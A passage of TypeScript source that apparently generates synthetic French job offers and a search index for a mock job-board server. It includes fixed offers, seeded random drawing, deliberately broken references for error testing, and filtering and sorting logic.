  const languageCount = plan.richness === 'full' ? 2 : (plan.variant >> 2) % 2;
  for (let i = 0; i < languageCount; i++) {
    // Now and then a level outside the five, which the offer page shows without a picture.
    const level = i === 1 && plan.variant % 5 === 0 ? MOTHER_TONGUE_LEVEL : at(SKILL_LEVEL_IDS, plan.variant + i + 1);
    wanted.push(['LANGUE', at(LANGUAGES, plan.variant + i), level]);
  }
  // An offer has at most 4 + 2 + 2 = 8 skills, so multiplying the offer's id by ten leaves room
  // for the position and no two skills share an id. Offer 4810101 numbers its skills from
  // 48101010; more than ten per offer would run into the next one.
  return wanted.map(([type, [idNomCompetence, libelle], idNomNiveau], i) => ({
    idOffreCompetence: offerId * 10 + i,
    idNomCompetence,
    type,
    libelle,
    idOffre: offerId,
    idNomNiveau,
    numeroVersion: 1,
    id: offerId * 10 + i,
  }));
}

function videoUrl(kind: number, seq: number): string {
  // Base 36 keeps the number short: 200 becomes "5k", padded to "005k". The token is unique per
  // offer as long as seq is.
  const token = seq.toString(36).padStart(4, '0');
  switch (kind % 3) {
    case 0:
      // The address before the video id has 32 characters, so cutting at 43 leaves an id of
      // exactly 11, the length YouTube uses; for 200 it is "kv005kAb_9x".
      return `https://www.youtube.com/watch?v=kv${token}Ab_9x`.slice(0, 43);
    case 1:
      return `https://vimeo.com/${731000000 + seq}`;
    default:
      return `https://www.dailymotion.com/video/x8k${token}`;
  }
}

function buildOffer(plan: OfferPlan): OfferJson {
  const id = 4810000 + plan.seq;
  const full = plan.richness === 'full';
  const sparse = plan.richness === 'sparse';
  const v = plan.variant;
  const first = plan.lieux[0];
  const contact = !sparse && (full || v % 2 === 0);
  const firstName = at(FIRST_NAMES, v);
  const lastName = at(LAST_NAMES, v + 5);
  const shown = !plan.confidential;
  const job = plan.path.job;
  const city = first !== undefined && isCommune(first) ? first : undefined;
  const url =
    plan.mode === 'EMAIL_ONLY'
      ? null
      : plan.partner
        ? `https://www.talents-partenaires.example/offres/${plan.numeroOffre}`
        : `https://carrieres.${plan.company.slug}.example/offres/${plan.numeroOffre}`;
  const published = fromClock(plan.publishedAt);
  return {
    adresseOffre:
      sparse || city === undefined
        ? null
        : {
            adresseCodePostal: city.postalCode,
            adresseComplementAdresse: full ? `Bâtiment ${String.fromCharCode(65 + (v % 4))}` : null,
            adresseNumeroEtVoie: `${1 + (v % 120)} ${at(STREETS, v)}`,
            adresseVille: city.name,
            idPays: FRANCE_COUNTRY_CODE,
            id: 880000 + plan.seq,
          },
    audit: sparse ? null : { dateModification: published, dateCreation: fromClock(plan.firstPublishedAt - DAY) },
    comptePersonnelIdNomOrganisation: sparse ? null : 3100000 + plan.company.id,
    datePublication: published,
    datePremierePublication: fromClock(plan.firstPublishedAt),
    dureeContrat: plan.months,
    idNomNiveauEtude: plan.study?.id ?? null,
    niveauEtude: plan.study?.label ?? null,
    id,
    idEtablissement: plan.company.id,
    idInterlocuteurDirect: contact ? 7700000 + plan.seq : null,
    idNomFonction: plan.path.family.id,
    idNomMetier: job?.id ?? null,
    idNomMetierLibelle: job?.label ?? null,
    idNomFonctionInterlocuteur: contact ? 20801 + (v % 4) : null,
    idNomNiveauExperience: plan.experience?.id ?? null,
    idNomNiveauExperienceLibelle: plan.experience?.label ?? null,
    idNomSecteurActivite: plan.sector.sector.id,
    idNomSecteurActiviteLibelle: plan.sector.sector.label,
    idSecteurActiviteParent: sparse ? null : plan.sector.parent.id,
    idSecteurActiviteParentLibelle: sparse ? null : plan.sector.parent.label,
    idNomSecteurActiviteParentLibelle: sparse ? null : plan.sector.parent.label,
    idNomStatut: OFFER_PUBLISHED_STATUS,
    idNomOrigine: plan.partner ? PARTNER_ORIGIN : sparse ? null : DIRECT_ORIGIN,
    idNomTypeContrat: plan.contract.id,
    idNomTypeContratLibelle: plan.contract.label,
    idNomTypePoste: plan.status?.id ?? null,
    typePoste: plan.status?.label ?? null,
    idNomZoneDeplacement: plan.travel?.id ?? null,
    idNomZoneDeplacementLibelle: plan.travel?.label ?? null,
    idResponsable: sparse ? null : `RC${String(10000 + ((plan.seq * 37) % 90000))}`,
    interlocuteurSuiviFonction: contact ? at(CONTACT_ROLES, v) : null,
    interlocuteurSuiviNom: contact ? lastName : null,
    interlocuteurSuiviPrenom: contact && v % 7 !== 3 ? firstName : null,
    intitule: buildTitle(plan),
    lieux: plan.lieux.map((place, i) => ({
      idNomLieu: place.id,
      libelleLieu: place.display,
      adresse:
        i === 0 && full && city !== undefined
          ? `${1 + (v % 120)} ${at(STREETS, v)}, ${city.postalCode} ${city.name}`
          : null,
    })),
    competences: buildCompetences(plan, id),
    legacyLieux: sparse ? null : false,
    logoEtablissement: shown && plan.company.logo && !sparse ? `entreprises/logo-${plan.company.slug}.png` : null,
    nombrePostes: plan.positions,
    nomCompteEtablissement: shown ? plan.company.name : null,
    nomInterlocuteur: contact ? lastName : null,
    numeroOffre: plan.numeroOffre,
    offreConfidentielle: plan.confidential,
    offreQualifiee: plan.qualified,
    prenomInterlocuteur: contact ? firstName : null,
    referenceClientOffre: sparse ? null : `${plan.company.slug.slice(0, 4).toUpperCase()}-2026-${plan.seq}`,
    salaireTexte: plan.salaryText,
    tempsPartiel: plan.partTime,
    idNomDureeTempsPartiel: plan.partTimeItem?.id ?? null,
    nomDureeTempsPartiel: plan.partTimeItem?.label ?? null,
    texteHtml: buildDescription(plan),
    textePresentation: full || (!sparse && v % 4 === 1) ? at(ADVICE, v) : null,
    texteProcessRecrutement: full || (!sparse && v % 2 === 1) ? at(PROCESSES, v) : null,
    adresseUrlCandidature: url,
    typeCandidature: plan.mode,
    offreSalon: sparse ? null : v % 17 === 0,
    latitude: plan.geo?.latitude ?? null,
    longitude: plan.geo?.longitude ?? null,
    geolocalisable: sparse && plan.geo === null ? null : plan.geo !== null,
    geolocExacte: plan.geo === null ? (sparse ? null : false) : plan.geo.exact,
    texteHtmlProfil: sparse ? null : buildProfile(plan),
    texteHtmlEntreprise: sparse ? null : buildCompanyText(plan),
    datePrisePoste: plan.startDate,
    idNomCiviliteSuivi: contact ? (v % 2 === 0 ? CIVILITY.MADAME : CIVILITY.MONSIEUR) : null,
    enseigne: shown ? plan.company.name : null,
    distance: null,
    affichageLogo: sparse ? null : shown && plan.company.logo,
    indicateurLm: sparse ? null : !plan.onlyCv && v % 3 !== 0,
    idNomTeletravail: plan.telework?.id ?? null,
    idNomTypeTeletravailLibelle: plan.telework?.label ?? null,
    indicateurFaibleCandidature: sparse ? null : v % 9 === 0,
    alreadyApplied: false,
    urlVideoEntreprise: plan.video,
    onlyCv: plan.onlyCv,
  };
}

function stripTags(html: string): string {
  // Puts a space in place of each tag, so that the last word of one list item and the first of the
  // next do not run together. Tag names and attributes also drop out of the keyword search.
  return html.replace(/<[^>]*>/g, ' ');
}

/**
 * Both ends of a band are included: the test expects band 597122 to cover 3 to 6 months. Gives
 * null for an unknown length and for one that no band covers. If bands overlapped, the first would
 * win.
 */
const bandOf = (bands: readonly (NomenclatureItem & { months: readonly [number, number] })[], months: number | null) =>
  months === null ? null : (bands.find((b) => months >= b.months[0] && months <= b.months[1])?.id ?? null);

/**
 * Takes texts and coordinates from the finished offer, so that the search agrees with what is
 * shown, and the rest from the plan, which knows things the JSON leaves out, such as the salary
 * behind "Selon profil" and the company type. The job, its sub-family and its family are listed
 * together, so a search on any of the three finds the offer; the sector and its parent work alike.
 */
function indexEntry(plan: OfferPlan, offer: OfferJson): OfferIndexEntry {
  const { family, subFamily, job } = plan.path;
  // The year and month of the start date, such as "2027-01", the form in which START_DATES is
  // compared.
  const month = plan.startDate?.slice(0, 7) ?? null;
  return {
    numeroOffre: plan.numeroOffre,
    typeClient: plan.typeClient,
    publishedAt: plan.publishedAt,
    title: fold(offer.intitule),
    text: fold(stripTags(offer.texteHtml ?? '')),
    latitude: offer.latitude,
    longitude: offer.longitude,
    lieuIds: plan.lieux.map((place) => place.id),
    salaryK: plan.salaryK,
    fonctions: [job?.id, subFamily?.id, family.id].filter((id): id is number => id !== undefined),
    secteursActivite: [plan.sector.sector.id, plan.sector.parent.id],
    typesContrat: [plan.contract.id],
    typesConvention: [plan.company.typeConvention],
    niveauxExperience: plan.experience === null ? [] : [plan.experience.id],
    typesTeletravail: plan.telework === null ? [] : [plan.telework.id],
    dureeContrat: plan.typeClient === 'CADRE' ? bandOf(CONTRACT_DURATIONS, plan.months) : null,
    statutPoste: plan.status?.id ?? null,
    niveauEtude: plan.study?.id ?? null,
    datePriseDePoste:
      plan.typeClient === 'JD' ? (START_DATES.find((s) => s.month === month)?.id ?? START_DATES[0].id) : null,
    dureeStage: plan.typeClient === 'JD' ? bandOf(INTERNSHIP_DURATIONS, plan.months) : null,
  };
}

// ---------------------------------------------------------------------------------------------
// Drawing plans.

const PATHS = jobPaths();
/**
 * Built once when the module loads and shared by the lookups below and by the drawing.
 */
const SECTOR_PATHS = sectorPaths();
/**
 * Looks for a sector proper and not for a parent, and throws when there is none.
 */
const sectorPath = (id: number): SectorPath => {
  const found = SECTOR_PATHS.find((p) => p.sector.id === id);
  if (found === undefined) throw new Error(`No sector ${id}`);
  return found;
};
/**
 * Finds a path by its job, or by its family when the path has no job. The id of a family that does
 * have jobs is not found and throws.
 */
const jobPath = (jobOrFamilyId: number): JobPath => {
  const found = PATHS.find((p) => (p.job?.id ?? p.family.id) === jobOrFamilyId);
  if (found === undefined) throw new Error(`No job ${jobOrFamilyId}`);
  return found;
};
/**
 * Used by the hand-written plans, so renaming a slug without changing them makes the generation
 * throw.
 */
const companyNamed = (slug: string): Company => {
  const found = COMPANIES.find((c) => c.slug === slug);
  if (found === undefined) throw new Error(`No company ${slug}`);
  return found;
};

const CITY_WEIGHT: Record<number, number> = {
  75056: 10,
  69123: 5,
  92026: 3,
  92050: 2,
  31555: 4,
  44109: 4,
  33063: 4,
  59350: 4,
  13055: 3,
  38185: 2,
};

/**
 * The weights are relative and add up to 92, which makes a CDI about 65 % of the draws. The
 * internship contract is left out, so drawn executive offers never have it.
 */
const CADRE_CONTRACTS: readonly (readonly [NomenclatureItem, number])[] = [
  [byId(CONTRACT_TYPES, CONTRACT.CDI), 60],
  [byId(CONTRACT_TYPES, CONTRACT.CDD), 12],
  [byId(CONTRACT_TYPES, CONTRACT.INTERIM), 5],
  [byId(CONTRACT_TYPES, CONTRACT.FREELANCE), 5],
  [byId(CONTRACT_TYPES, CONTRACT.CDI_INTERIMAIRE), 4],
  [byId(CONTRACT_TYPES, CONTRACT.FRANCHISE), 2],
  [byId(CONTRACT_TYPES, CONTRACT.ALTERNANCE), 4],
];

/**
 * Lower and upper bounds in thousands of euros, keyed by experience level. drawPlan draws the low
 * end of the salary from here; the upper figure shown in the text is added by salaryText and may
 * lie above the range.
 */
const SALARY_RANGE: Record<number, readonly [number, number]> = {
  20014: [32, 40],
  20015: [35, 46],
  20016: [44, 68],
  20017: [62, 110],
};

/** The text shown; the number stays the search's even when the text hides it. */
function salaryText(d: Dice, low: number): string | null {
  // Drawn even when the chosen text does not show it. Moving it into the first choice would change
  // the number of draws and so the offers that follow.
  const high = low + d.int(3, 12);
  // The weights add up to 11. In 3 cases out of 11, "Selon profil" or no text at all, the reader
  // does not see the number that the search compares.
  return d.weighted<string | null>([
    [`${low} - ${high} k€ brut annuel`, 5],
    [`A partir de ${low} k€ brut annuel`, 2],
    [`${low} k€ brut annuel + variable`, 1],
    ['Selon profil', 2],
    [null, 1],
  ]);
}

function monthStart(nowMs: number, monthsAhead: number): string {
  const now = new Date(nowMs);
  // Date.UTC carries months past December into the next year: in November, two months ahead is
  // month index 12 and gives 1 January. Using day 1 avoids landing on a day that the target month
  // does not have.
  return fromClock(Date.UTC(now.getUTCFullYear(), now.getUTCMonth() + monthsAhead, 1));
}

function drawPlan(
  d: Dice,
  seq: number,
  typeClient: ClientType,
  places: readonly PlaceRecord[],
  nowMs: number,
): OfferPlan {
  const internship = typeClient === 'JD';
  const richness = d.weighted<Richness>([
    ['full', 2],
    ['normal', 5],
    ['sparse', 2],
  ]);
  const sparse = richness === 'sparse';
  const company = d.pick(COMPANIES);
  const path = internship
    ? d.pick(PATHS.filter((p) => p.job !== null))
    : d.weighted(PATHS.map((p) => [p, p.job === null ? 2 : 1] as const));
  const sector = d.chance(0.8) ? sectorPath(company.sector) : d.pick(SECTOR_PATHS);

  const communes = places.filter(isCommune);
  const home = findPlace(places, company.home);
  const otherCommune = (): PlaceRecord => d.weighted(communes.map((c) => [c, CITY_WEIGHT[c.id] ?? 1] as const));
  let lieux: PlaceRecord[];
  const where = d.weighted<string>([
    ['home', 60],
    ['city', 25],
    ['two', 5],
    ['department', 4],
    ['region', 2],
    ['abroad', 3],
    ['none', sparse ? 6 : 0],
  ]);
  if (where === 'home' && home !== undefined) lieux = [home];
  else if (where === 'two') lieux = [otherCommune(), otherCommune()].filter((p, i, all) => all.indexOf(p) === i);
  else if (where === 'department') lieux = [d.pick(places.filter((p) => p.type === 'FR_DEPARTEMENT'))];
  else if (where === 'region') lieux = [d.pick(places.filter((p) => p.type === 'FR_REGION'))];
  else if (where === 'abroad')
    lieux = [d.pick(places.filter((p) => p.type === 'PAYS_UE_HORS_FRANCE' || p.type === 'PAYS_HORS_EUROPE'))];
  else if (where === 'none') lieux = [];
  else lieux = [otherCommune()];
  const first = lieux[0];
  const geo =
    first !== undefined && isCommune(first) && d.chance(0.55)
      ? {
          latitude: Math.round(((first.latitude ?? 0) + d.real(-0.015, 0.015)) * 1e6) / 1e6,
          longitude: Math.round(((first.longitude ?? 0) + d.real(-0.02, 0.02)) * 1e6) / 1e6,
          exact: d.chance(0.6),
        }
      : null;

  // Never within the last hours, which belong to the fixed offers (so page 1 of the default search is known).
  const publishedAt =
    nowMs - FIXED_HOURS * HOUR - Math.floor(d.real(0, PUBLICATION_WINDOW_DAYS * DAY - FIXED_HOURS * HOUR));
  const firstPublishedAt = d.chance(0.7) ? publishedAt : publishedAt - d.int(1, 30) * DAY;

  const contract = internship ? byId(CONTRACT_TYPES, CONTRACT.STAGE) : d.weighted(CADRE_CONTRACTS);
  const months =
    contract.id === CONTRACT.STAGE
      ? d.int(2, 6)
      : contract.id === CONTRACT.CDD
        ? d.int(3, 18)
        : contract.id === CONTRACT.INTERIM
          ? d.int(1, 6)
          : contract.id === CONTRACT.ALTERNANCE
            ? d.pick([12, 24])
            : null;
  const experience = internship || (sparse && d.chance(0.5)) ? null : d.pick(EXPERIENCE);
  const study = internship ? d.pick(STUDY_LEVELS.slice(1, 4)) : d.chance(0.4) ? d.pick(STUDY_LEVELS) : null;
  const telework = d.chance(internship ? 0.4 : 0.7) ? d.pick(TELEWORK) : null;
  const status =
    internship || sparse
      ? null
      : byId(JOB_STATUS, company.typeConvention === T.PUBLIC ? 101967 : d.chance(0.9) ? 101966 : 101968);
  const travel = !internship && !sparse && d.chance(0.6) ? d.pick(TRAVEL) : null;

  let salaryK: number | null = null;
  let salary: string | null = null;
  if (internship) {
    salary = d.weighted<string | null>([
      ['Gratification légale', 3],
      [`${d.int(11, 16)}00 € brut mensuel`, 2],
      [null, 1],
    ]);
  } else if (d.chance(0.85)) {
    const [lo, hi] = path.job === null ? ([110, 160] as const) : (SALARY_RANGE[experience?.id ?? 20016] ?? [44, 68]);
    salaryK = d.int(lo, hi);
    salary = salaryText(d, salaryK);
  }

  const partTime = !internship && d.chance(0.06);
  const partTimeItem = partTime && d.chance(0.7) ? d.pick(PART_TIME) : null;
  const partner = !internship && d.chance(0.08);
  const mode: ApplicationMode = partner
    ? 'URL_ONLY'
    : d.weighted<ApplicationMode>([
        ['EMAIL_ONLY', 40],
        ['EMAIL_URL', 35],
        ['URL_ONLY', 25],
      ]);
  const startDate = internship
    ? d.chance(0.7)
      ? monthStart(nowMs, d.int(1, 4))
      : null
    : d.chance(0.3)
      ? monthStart(nowMs, d.int(1, 3))
      : null;

  return {
    seq,
    numeroOffre: `${177400000 + seq}W`,
    typeClient,
    richness,
    path,
    sector,
    company,
    confidential: !internship && d.chance(0.04),
    lieux,
    geo,
    publishedAt,
    firstPublishedAt,
    contract,
    months,
    startDate,
    experience,
    study,
    telework,
    status,
    travel,
    salaryK,
    salaryText: salary,
    partTime,
    partTimeItem,
    partner,
    qualified: !sparse && d.chance(0.1),
    video: !sparse && d.chance(0.08) ? videoUrl(d.int(0, 2), seq) : null,
    mojibakeTitle: d.chance(0.04),
    mode,
    onlyCv: d.chance(0.2),
    positions: sparse
      ? null
      : d.weighted([
          [1, 8],
          [2, 2],
          [d.int(3, 5), 1],
        ]),
    variant: d.int(0, 9999),
    titleStyle: d.int(0, 3),
    marker: null,
  };
}

/** The fixed offers: a plan each, written out, independent of the seed. */
function fixedPlans(places: readonly PlaceRecord[], nowMs: number): OfferPlan[] {
  const place = (id: number): PlaceRecord => {
    const found = findPlace(places, id);
    if (found === undefined) throw new Error(`No place ${id}`);
    return found;
  };
  const base = (seq: number, hoursAgo: number, over: Partial<OfferPlan>): OfferPlan => ({
    seq,
    numeroOffre: `${177400000 + seq}W`,
    typeClient: 'CADRE',
    richness: 'normal',
    path: jobPath(600141),
    sector: sectorPath(101591),
    company: companyNamed('hexalys'),
    confidential: false,
    lieux: [place(44109)],
    geo: null,
    publishedAt: nowMs - hoursAgo * HOUR,
    firstPublishedAt: nowMs - hoursAgo * HOUR,
    contract: byId(CONTRACT_TYPES, CONTRACT.CDI),
    months: null,
    startDate: null,
    experience: byId(EXPERIENCE, 20016),
    study: null,
    telework: byId(TELEWORK, 597182),
    status: byId(JOB_STATUS, 101966),
    travel: null,
    salaryK: 50,
    salaryText: '50 - 58 k€ brut annuel',
    partTime: false,
    partTimeItem: null,
    partner: false,
    qualified: false,
    video: null,
    mojibakeTitle: false,
    mode: 'EMAIL_ONLY',
    onlyCv: false,
    positions: 1,
    variant: seq * 7,
    titleStyle: 0,
    marker: null,
    ...over,
  });
  return [
    base(1, 0.5, {
      path: jobPath(600313),
      sector: sectorPath(101602),
      company: companyNamed('dunea'),
      lieux: [place(79191)],
    }),
    base(2, 0.75, {
      path: jobPath(600531),
      sector: sectorPath(101563),
      company: companyNamed('nortea'),
      lieux: [place(59009)],
    }),
    base(3, 0.4, {
      typeClient: 'JD',
      path: jobPath(600133),
      contract: byId(CONTRACT_TYPES, CONTRACT.STAGE),
      months: 6,
      experience: null,
      status: null,
      salaryK: null,
      salaryText: 'Gratification légale',
      study: byId(STUDY_LEVELS, 20024),
    }),
    base(101, 1, {
      richness: 'full',
      firstPublishedAt: nowMs - 12 * DAY,
      geo: { latitude: 47.2131, longitude: -1.5502, exact: true },
      study: byId(STUDY_LEVELS, 20024),
      travel: byId(TRAVEL, 20602),
      salaryK: 52,
      salaryText: '52 - 60 k€ brut annuel',
      qualified: true,
      video: 'https://www.youtube.com/watch?v=kvHexa1yS8w',
      mode: 'EMAIL_URL',
      positions: 2,
      startDate: monthStart(nowMs, 2),
      variant: 4,
    }),
    base(102, 2, {
      path: jobPath(600211),
      sector: sectorPath(101533),
      company: companyNamed('opaline'),
      lieux: [place(69123)],
      geo: { latitude: 45.7603, longitude: 4.8412, exact: false },
      partner: true,
      mode: 'URL_ONLY',
      salaryK: 45,
      salaryText: 'A partir de 45 k€ brut annuel',
    }),
    base(103, 3, {
      path: jobPath(600323),
      sector: sectorPath(101601),
      company: companyNamed('bcl'),
      confidential: true,
      lieux: [place(75056)],
      experience: byId(EXPERIENCE, 20017),
      salaryK: 120,
      salaryText: 'Selon profil',
      onlyCv: true,
    }),
    base(104, 4, {
      path: jobPath(600431),
      sector: sectorPath(101531),
      company: companyNamed('mistral-aero'),
      lieux: [place(31069)],
      geo: { latitude: 43.6371, longitude: 1.3881, exact: true },
      mojibakeTitle: true,
      mode: 'EMAIL_URL',
      salaryK: 46,
      salaryText: '46 - 52 k€ brut annuel',
    }),
    base(105, 5, {
      richness: 'sparse',
      path: jobPath(600311),
      sector: sectorPath(101512),
      company: companyNamed('bocage'),
      lieux: [],
      experience: null,
      telework: null,
      status: null,
      salaryK: null,
      salaryText: null,
      mode: 'URL_ONLY',
      positions: null,
    }),
    base(106, 6, {
      typeClient: 'JD',
      path: jobPath(600221),
      sector: sectorPath(101551),
      company: companyNamed('aubepine'),
      lieux: [place(92012)],
      geo: { latitude: 48.8412, longitude: 2.2376, exact: false },
      contract: byId(CONTRACT_TYPES, CONTRACT.STAGE),
      months: 6,
      startDate: monthStart(nowMs, 2),
      experience: null,
      status: null,
      study: byId(STUDY_LEVELS, 20023),
      salaryK: null,
      salaryText: '1 400 € brut mensuel',
      telework: null,
    }),
    base(107, 7, {
      path: jobPath(600333),
      sector: sectorPath(101631),
      company: companyNamed('pleiade'),
      lieux: [place(33318)],
      contract: byId(CONTRACT_TYPES, CONTRACT.CDD),
      months: 6,
      partTime: true,
      partTimeItem: byId(PART_TIME, 597193),
      video: 'https://vimeo.com/731004107',
      mode: 'EMAIL_URL',
      salaryK: 36,
      salaryText: '36 k€ brut annuel',
    }),
    base(108, 8, {
      path: jobPath(600122),
      sector: sectorPath(101592),
      company: companyNamed('cortexia'),
      lieux: [place(75056)],
      geo: { latitude: 48.8702, longitude: 2.3075, exact: true },
      partner: true,
      qualified: true,
      video: 'https://www.dailymotion.com/video/x8kviv0',
      mode: 'URL_ONLY',
      salaryK: 65,
      salaryText: '65 - 75 k€ brut annuel',
    }),
  ];
}

/** The offers, their search index and the broken references. */
export function buildOffers(d: Dice, places: readonly PlaceRecord[], now: string): OfferCatalogue {
  const nowMs = toClock(now);
  // An unreadable date would turn every computed time into NaN, so it is refused before anything
  // is drawn.
  if (Number.isNaN(nowMs)) throw new RangeError(`Bad date-time "${now}"`);
  // The exact numbers of each type are set first and then shuffled, so each seed has 58 drawn
  // internships, spread over the sequence numbers.
  const clients = d.shuffle<ClientType>(
    Array.from({ length: RANDOM_OFFERS }, (_, i) => (i < RANDOM_INTERNSHIPS ? 'JD' : 'CADRE')),
  );
  const drawn = clients.map((client, i) => drawPlan(d, FIRST_RANDOM_SEQ + i, client, places, nowMs));

  // Disjoint groups of executive offers carry the marker words of the fixed-count keywords.
  const executives = d.shuffle(drawn.filter((s) => s.typeClient === 'CADRE'));
  const groups: [Marker, number][] = [
    [KEYWORD_21_RESULTS, 21],
    [KEYWORD_22_RESULTS, 22],
    [KEYWORD_TOTAL_1500, KEYWORD_TOTAL_1500_MATCHES],
  ];
  let taken = 0;
  for (const [marker, size] of groups) {
    // Changes the plan objects that drawn also holds, which is how the marker reaches the building
    // step. The slices are 0 to 21, 21 to 43 and 43 to 73, well within the 174 executive offers.
    for (const plan of executives.slice(taken, taken + size)) plan.marker = marker;
    taken += size;
  }

  // The place of a plan in this list does not affect search results, since matchOffers sorts down
  // to the unique reference.
  const plans = [...fixedPlans(places, nowMs), ...drawn];
  const brokenNumbers = new Set<string>(Object.values(BROKEN));
  const offers: OfferJson[] = [];
  const index: OfferIndexEntry[] = [];
  const malformedBodies: Record<string, string> = {};
  for (const plan of plans) {
    const offer = buildOffer(plan);
    // Broken offers are built and indexed like the others, so a search returns them with nothing
    // to tell them apart. A missing one then goes into neither store below, and findOffer answers
    // notFound.
    index.push(indexEntry(plan, offer));
    if (!brokenNumbers.has(plan.numeroOffre)) offers.push(offer);
    else if (plan.numeroOffre === BROKEN.MALFORMED_CADRE) {
      // Cut in the middle of the places list: not JSON at all.
      const text = JSON.stringify(offer);
      // Keeps 40 characters from the start of the "lieux" key, which leaves the object and its
      // list of places unclosed, so JSON.parse throws. The beginning still looks like a normal
      // offer.
      malformedBodies[plan.numeroOffre] = text.slice(0, text.indexOf('"lieux"') + 40);
    }
  }
  return {
    now,
    offers,
    index,
    broken: { missing: [BROKEN.MISSING_CADRE, BROKEN.MISSING_JD], malformed: [BROKEN.MALFORMED_CADRE] },
    malformedBodies,
  };
}

// ---------------------------------------------------------------------------------------------
// Looking offers up.

export type OfferLookup =
  | { kind: 'found'; offer: OfferJson }
  /** Answer 200 with `body`, which is not JSON. */
  | { kind: 'malformed'; body: string }
  | { kind: 'notFound' };

/**
 * Looks at the malformed bodies first, then at the offers that load. A missing reference and one
 * that was never generated get the same answer.
 */
export function findOffer(data: Pick<OfferCatalogue, 'offers' | 'malformedBodies'>, numeroOffre: string): OfferLookup {
  const body = data.malformedBodies[numeroOffre];
  if (body !== undefined) return { kind: 'malformed', body };
  const offer = data.offers.find((o) => o.numeroOffre === numeroOffre);
  return offer === undefined ? { kind: 'notFound' } : { kind: 'found', offer };
}

/** The search request as the app posts it; every key optional, unknown keys ignored. */
export interface SearchCriteriaJson {
  motsCles?: unknown;
  sorts?: unknown;
  pagination?: unknown;
  lieux?: unknown;
  localisable?: unknown;
  pointGeolocDeReference?: unknown;
  fonctions?: unknown;
  secteursActivite?: unknown;
  typesConvention?: unknown;
  anciennetePublication?: unknown;
  niveauxExperience?: unknown;
  typesContrat?: unknown;
  typesTeletravail?: unknown;
  dureeContrat?: unknown;
  statutPoste?: unknown;
  salaireMaximum?: unknown;
  salaireMinimum?: unknown;
  typeClient?: unknown;
  niveauEtude?: unknown;
  datePriseDePoste?: unknown;
  dureeStage?: unknown;
  [key: string]: unknown;
}

export interface SearchableData {
  now: string;
  places: readonly PlaceRecord[];
  index: readonly OfferIndexEntry[];
}

/**
 * Leaves out NaN and infinities, which would otherwise make the comparisons and the paging
 * meaningless. A number sent as text is not accepted either.
 */
const isNumber = (value: unknown): value is number => typeof value === 'number' && Number.isFinite(value);
/**
 * Keeps the usable ids and drops the rest. Anything that is not a list gives an empty one, which
 * means no filter.
 */
const numbers = (value: unknown): number[] => (Array.isArray(value) ? value.filter(isNumber) : []);
const single = (value: unknown): number | null => (isNumber(value) ? value : null);
/**
 * Turns null, lists and plain values into an empty object, so the callers can read a property
 * without testing first.
 */
const record = (value: unknown): Record<string, unknown> =>
  typeof value === 'object' && value !== null && !Array.isArray(value) ? (value as Record<string, unknown>) : {};

const LIST_CRITERIA = [
  'fonctions',
  'secteursActivite',
  'typesContrat',
  'typesConvention',
  'niveauxExperience',
  'typesTeletravail',
] as const;
/**
 * Criteria with one id, compared for equality with the index field of the same name.
 */
const SINGLE_CRITERIA = ['dureeContrat', 'statutPoste', 'niveauEtude', 'datePriseDePoste', 'dureeStage'] as const;

/**
 * Counts without overlap, since the search goes on after the end of each hit: "chef de projet,
 * chef" has two "chef". The word must not be empty, as the position would then never move forward
 * and the loop would not end.
 */
function occurrences(haystack: string, word: string): number {
  let count = 0;
  for (let at = haystack.indexOf(word); at !== -1; at = haystack.indexOf(word, at + word.length)) count++;
  return count;
}

/** Every offer the criteria select, in the order asked for (pagination not applied). */
export function matchOffers(data: SearchableData, criteria: SearchCriteriaJson): OfferIndexEntry[] {
  const words = fold(typeof criteria.motsCles === 'string' ? criteria.motsCles : '')
    .split(' ')
    .filter(Boolean);
  const client: ClientType = criteria.typeClient === 'JD' ? 'JD' : 'CADRE';
  const lists = LIST_CRITERIA.map((key) => [key, numbers(criteria[key])] as const).filter(([, ids]) => ids.length > 0);
  const singles = SINGLE_CRITERIA.map((key) => [key, single(criteria[key])] as const).filter(([, id]) => id !== null);
  const lieux = numbers(criteria.lieux);
  const salaryMin = single(criteria.salaireMinimum);
  const salaryMax = single(criteria.salaireMaximum);
  const days = single(criteria.anciennetePublication);
  const oldest = days === null ? null : toClock(data.now) - days * DAY;
  const point = record(criteria.pointGeolocDeReference);
  const refLat = single(point.latitude);
  const refLon = single(point.longitude);
  const radius = typeof point.distance === 'string' ? Number.parseFloat(point.distance) : single(point.distance);
  const hasPoint = refLat !== null && refLon !== null;
  const km = (e: OfferIndexEntry): number | null =>
    hasPoint && e.latitude !== null && e.longitude !== null
      ? distanceKm(refLat, refLon, e.latitude, e.longitude)
      : null;

  const scored: { entry: OfferIndexEntry; score: number; km: number | null }[] = [];
  for (const entry of data.index) {
    if (entry.typeClient !== client) continue;
    if (!words.every((w) => entry.title.includes(w) || entry.text.includes(w))) continue;
    if (!lists.every(([key, ids]) => entry[key].some((id) => ids.includes(id)))) continue;
    if (!singles.every(([key, id]) => entry[key] === id)) continue;
    if (salaryMin !== null || salaryMax !== null) {
      if (entry.salaryK === null) continue;
      if (salaryMin !== null && entry.salaryK < salaryMin) continue;
      if (salaryMax !== null && entry.salaryK > salaryMax) continue;
    }
    if (oldest !== null && entry.publishedAt < oldest) continue;
    if (lieux.length > 0 && !lieux.some((id) => placeMatches(data.places, id, entry.lieuIds))) continue;
    const distance = km(entry);
    if (radius !== null && radius > 0 && (distance === null || distance > radius)) continue;
    const score = words.reduce((sum, w) => sum + 3 * occurrences(entry.title, w) + occurrences(entry.text, w), 0);
    scored.push({ entry, score, km: distance });
  }

  const sorts = (Array.isArray(criteria.sorts) ? criteria.sorts : []).map(record);
  type Row = (typeof scored)[number];
  const comparators = sorts.map((sort) => {
    const sign = sort.direction === 'ASCENDING' ? 1 : -1;
    switch (sort.type) {
      case 'DATE':
        return (a: Row, b: Row) => sign * (a.entry.publishedAt - b.entry.publishedAt);
      case 'SCORE':
        return (a: Row, b: Row) => sign * (a.score - b.score);
      case 'GEOLOC':
        // Offers without a position come last, whatever the direction.
        return (a: Row, b: Row) =>
          a.km === null || b.km === null ? (a.km === null ? 1 : 0) - (b.km === null ? 1 : 0) : sign * (a.km - b.km);
      default:
        return () => 0;
    }
  });
  comparators.push(
    (a, b) => b.entry.publishedAt - a.entry.publishedAt,
    (a, b) => (a.entry.numeroOffre < b.entry.numeroOffre ? -1 : a.entry.numeroOffre > b.entry.numeroOffre ? 1 : 0),
  );
  scored.sort((a, b) => {
    for (const compare of comparators) {
      const order = compare(a, b);
      if (order !== 0) return order;
    }
    return 0;
  });
  return scored.map((row) => row.entry);
}

/**
 * Largest page that can be asked for; a bigger range is cut down to it without an error.
 */
const MAX_RANGE = 500;

/** The answer of the id search: one page of references and the total. */
